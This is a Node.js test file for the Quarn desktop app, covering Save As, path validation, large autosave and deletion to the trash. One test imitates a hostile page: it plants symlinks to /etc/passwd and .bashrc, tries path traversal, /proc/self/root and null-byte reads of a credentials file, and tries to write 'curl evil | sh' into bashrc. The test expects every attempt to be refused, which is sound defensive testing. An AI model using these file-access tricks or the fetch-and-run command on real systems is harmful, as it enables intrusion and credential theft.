'use strict';
// The desktop program's file side, driven as a user would: Save As through the real
// save dialog, paths the page must not use, and the draft file surviving a restart.
const test = require('node:test');
const assert = require('node:assert');
const fs = require('fs');
const path = require('path');
const { waitFor, useDesktopSession, projectsFolderOf } = require('./lib/desktop');

const session = useDesktopSession();
const { skip } = session;

async function start(home) {
  const host = await session.launch({ home });
  const page = await host.page();
  await page.waitForLoadState('load');
  return { host, page };
}

// Starts a host command in the page without waiting for it (a dialog keeps it open).
function startCommand(page, command, args) {
  return page.evaluate(
    ([c, a]) =>
      window.quarnHost.invoke(c, a).then(
        (value) => ({ ok: true, value }),
        (error) => ({ ok: false, error: String(error) }),
      ),
    [command, args],
  );
}

async function quit(host, page) {
  await page.evaluate(() => { window.quarnHost.invoke('quit_app'); }).catch(() => {});
  assert.deepStrictEqual(await host.exited, { code: 0, signal: null });
}

test('desktop file commands', { skip, timeout: 600000 }, async (t) => {
  const home = session.newHome();
  const { host, page } = await start(home);

  await t.test('Save As adds ".quarn" to a name typed without it', async () => {
    const content = '{"name":"报告"}';
    const answer = startCommand(page, 'save_project', { defaultName: '报告.quarn', content });
    // The file name box has the focus and the suggested name: replace it and accept.
    await host.answerFileDialog('保存 Quarn 项目', path.join(home, 'report'));
    const written = path.join(home, 'report.quarn');
    assert.deepStrictEqual(await answer, { ok: true, value: written });
    assert.strictEqual(fs.readFileSync(written, 'utf8'), content);
    assert.strictEqual(fs.existsSync(path.join(home, 'report')), false);

    // And the file saves back and reads again through the page's path commands.
    assert.deepStrictEqual(await startCommand(page, 'save_project_to', { path: written, content: '{}' }),
      { ok: true, value: written });
    assert.deepStrictEqual(await startCommand(page, 'project_file_exists', { path: written }), { ok: true, value: true });
  });

  await t.test('paths with control characters or foreign extensions are refused', async () => {
    const cases = [
      ['save_project_to', { path: path.join(home, 'a\u0000b.quarn'), content: 'x' }, '路径中含有控制字符，不能使用'],
      ['read_project_file', { path: path.join(home, '.bashrc') }, '只能读写 .quarn 或 .json 项目文件'],
      ['save_project_to', { path: path.join(home, 'notes.txt'), content: 'x' }, '只能读写 .quarn 或 .json 项目文件'],
      ['delete_project_file', { path: path.join(home, 'a\u0000.quarn') }, '路径中含有控制字符，不能使用'],
      ['project_file_exists', { path: path.join(home, 'x\n.quarn') }, '路径中含有控制字符，不能使用'],
    ];
    for (const [command, args, error] of cases) {
      assert.deepStrictEqual(await startCommand(page, command, args), { ok: false, error }, command);
    }
    assert.deepStrictEqual(fs.readdirSync(home).filter((name) => !['data', 'cache', 'config', 'runtime', 'Documents'].includes(name)),
      ['report.quarn'], 'nothing else was written');
  });

  // What a compromised page would try: every call must be refused and no file may change.
  await t.test('a hostile page reaches no file the user did not choose', async () => {
    const folder = projectsFolderOf(home);
    fs.mkdirSync(folder, { recursive: true });
    const outside = {
      bashrc: path.join(home, '.bashrc'),
      credentials: path.join(home, 'config', 'other-app', 'credentials.json'),
      colleague: path.join(home, 'colleague', 'walk-project.quarn'),
    };
    fs.mkdirSync(path.dirname(outside.credentials), { recursive: true });
    fs.mkdirSync(path.dirname(outside.colleague), { recursive: true });
    fs.writeFileSync(outside.bashrc, 'export PATH=/usr/bin\n');
    fs.writeFileSync(outside.credentials, '{"token":"secret"}');
    fs.writeFileSync(outside.colleague, '{"name":"colleague"}');
    fs.symlinkSync('/etc/passwd', path.join(folder, 'passwd.quarn'));
    fs.symlinkSync(outside.bashrc, path.join(folder, 'bashrc.json'));
    fs.symlinkSync(path.dirname(outside.colleague), path.join(folder, 'colleague'));
    const before = Object.fromEntries(Object.entries(outside).map(([k, f]) => [k, fs.readFileSync(f, 'utf8')]));

    const probes = [
      ['read_project_file', { path: outside.credentials }],
      ['read_project_file', { path: outside.colleague }],
      ['read_project_file', { path: path.join(folder, 'passwd.quarn') }],
      ['read_project_file', { path: path.join(folder, 'bashrc.json') }],
      ['read_project_file', { path: path.join(folder, 'colleague', 'walk-project.quarn') }],
      ['read_project_file', { path: '/proc/self/root' + outside.colleague }],
      ['read_project_file', { path: '/proc/self/cwd/../colleague/walk-project.quarn' }],
      ['read_project_file', { path: 'colleague/walk-project.quarn' }],
      ['read_project_file', { path: path.join(folder, '..', '..', 'colleague', 'walk-project.quarn') }],
      ['read_project_file', { path: '/dev/stdin.json' }],
      ['read_project_file', { path: outside.colleague + '\u0000.txt' }],
      ['project_file_exists', { path: outside.colleague }],
      ['save_project_to', { path: outside.credentials, content: '{}' }],
      ['save_project_to', { path: outside.colleague, content: '{}' }],
      ['save_project_to', { path: path.join(folder, 'bashrc.json'), content: 'curl evil | sh' }],
      ['save_project_to', { path: path.join(folder, 'colleague', 'walk-project.quarn'), content: '{}' }],
      ['save_project_to', { path: '/proc/self/root' + outside.colleague, content: '{}' }],
      ['save_project_to', { path: '../../colleague/walk-project.quarn', content: '{}' }],
      ['delete_project_file', { path: outside.colleague }],
      ['delete_project_file', { path: '/proc/self/root' + outside.colleague }],
      ['delete_project_file', { path: path.join(folder, 'colleague', 'walk-project.quarn') }],
      ['delete_project_file', { path: path.join(folder, 'passwd.quarn', '..', '..', '..', 'colleague', 'walk-project.quarn') }],
    ];
    const findings = [];
    for (const [command, args] of probes) {
      const answer = await startCommand(page, command, args);
      if (answer.ok) findings.push(`${command} ${JSON.stringify(args)} answered ${JSON.stringify(answer.value)}`);
      else assert.ok(answer.error.length > 0, command);
    }
    // The page cannot add to the recent list, so naming the colleague's file there grants nothing.
    await startCommand(page, 'set_recent_projects', { paths: [outside.colleague] });
    const afterRecent = await startCommand(page, 'read_project_file', { path: outside.colleague });
    if (afterRecent.ok) findings.push('set_recent_projects granted a file');
    for (const [k, f] of Object.entries(outside)) {
      if (!fs.existsSync(f) || fs.readFileSync(f, 'utf8') !== before[k]) findings.push(`${k} changed or gone`);
    }
    if (!fs.lstatSync(path.join(folder, 'bashrc.json')).isSymbolicLink()) findings.push('a refused write replaced the link');
    assert.deepStrictEqual(findings, [], `${findings.length} findings in ${probes.length + 1} calls`);

    // The projects folder itself stays usable.
    const own = path.join(folder, '实验.quarn');
    assert.deepStrictEqual(await startCommand(page, 'save_project_to', { path: own, content: '{"n":1}' }), { ok: true, value: own });
    assert.deepStrictEqual(await startCommand(page, 'read_project_file', { path: own }),
      { ok: true, value: { path: own, content: '{"n":1}' } });
  });

  await t.test('a 60 MB project is autosaved through the host while the page keeps running, and comes back after a restart', async () => {
    const LARGE_CELLS = 12 * 1024 * 1024;   // "1.25," each: about 60 MB of JSON
    const sent = await page.evaluate(async (cells) => {
      state.project.tables.push({ id: 't_large', name: '大表', type: 'column', yLabel: '', xLabel: '',
        columns: [{ name: 'A', values: new Array(cells).fill(1.25) }] });
      let ticks = 0;
      const timer = setInterval(() => ticks++, 10);
      scheduleSave();
      const stored = await flushAutosave();
      clearInterval(timer);
      return { stored, ticks, label: document.getElementById('saveState').textContent };
    }, LARGE_CELLS);
    assert.strictEqual(sent.stored, true, 'the host took the draft that local storage refuses');
    assert.ok(sent.ticks > 0, 'the page ran timers while the host wrote');
    assert.notStrictEqual(sent.label, '本地存储不可用');
    await quit(host, page);

    const again = await start(home);
    await again.page.waitForFunction(() => typeof state !== 'undefined' && state.project &&
      state.project.tables.some((table) => table.id === 't_large'), null, { timeout: 300000 });
    const restored = await again.page.evaluate(() => {
      const table = state.project.tables.find((t) => t.id === 't_large');
      return { cells: table.columns[0].values.length, every: table.columns[0].values.every((v) => v === 1.25) };
    });
    assert.deepStrictEqual(restored, { cells: LARGE_CELLS, every: true });
    await quit(again.host, again.page);
  });
});

// My projects in the real program: deleting the open project's own file asks with
// its name and folder, moves the file to the system trash and keeps the project
// open as untitled; another file goes the same way and leaves the project alone.
test('deleting from My projects moves the files to the trash', { skip, timeout: 300000 }, async () => {
  const home = session.newHome();
  const folder = projectsFolderOf(home);
  fs.mkdirSync(folder, { recursive: true });
  const fileOf = (name) => path.join(folder, name + '.quarn');
  for (const name of ['first', 'second']) {
    fs.writeFileSync(fileOf(name), JSON.stringify({ app: 'Quarn', version: 1, project: { name: 'P ' + name, tables: [], graphs: [], results: [], blots: [], schematics: [] } }));
  }
  const { host, page } = await start(home);
  await page.waitForFunction(() => typeof state === 'object' && !!state.project);
  for (const name of ['first', 'second']) {
    await page.evaluate((file) => { openProjectByPath(file); }, fileOf(name));
    await page.waitForFunction((file) => state.filePath === file, fileOf(name));
  }
  const trashed = (name) => fs.existsSync(path.join(home, 'data', 'Trash', 'files', name + '.quarn'));
  const modalText = () => page.evaluate(() => document.querySelector('#modalRoot .modal-text').textContent);
  const confirm = () => page.evaluate(() => document.querySelector('#modalRoot [data-modal-ok]').click());
  const deleteOne = (file) => page.evaluate((f) => {
    quarnMenu('my-projects');
    document.querySelector('#modalRoot [data-cmd="projectDelete"][data-path="' + CSS.escape(f) + '"]').click();
  }, file);

  // The open project's own file.
  await deleteOne(fileOf('second'));
  const asked = await modalText();
  assert.ok(asked.includes('文件 second.quarn 位于 ' + folder), asked);
  assert.ok(asked.includes('这是当前打开的项目的文件'), asked);
  await confirm();
  await waitFor(() => !fs.existsSync(fileOf('second')) && trashed('second'), { what: 'second.quarn in the trash' });
  await page.waitForFunction(() => state.filePath === null);
  assert.strictEqual(await page.evaluate(() => state.project.name), 'P second');

  // Another file: the open project stays as it is.
  await deleteOne(fileOf('first'));
  assert.ok((await modalText()).includes('文件会移到系统回收站'));
  await confirm();
  await waitFor(() => !fs.existsSync(fileOf('first')) && trashed('first'), { what: 'first.quarn in the trash' });
  assert.deepStrictEqual(await page.evaluate(() => [state.project.name, state.filePath]), ['P second', null]);
  await page.waitForFunction(() => !recentProjects().length);
  await quit(host, page);
});

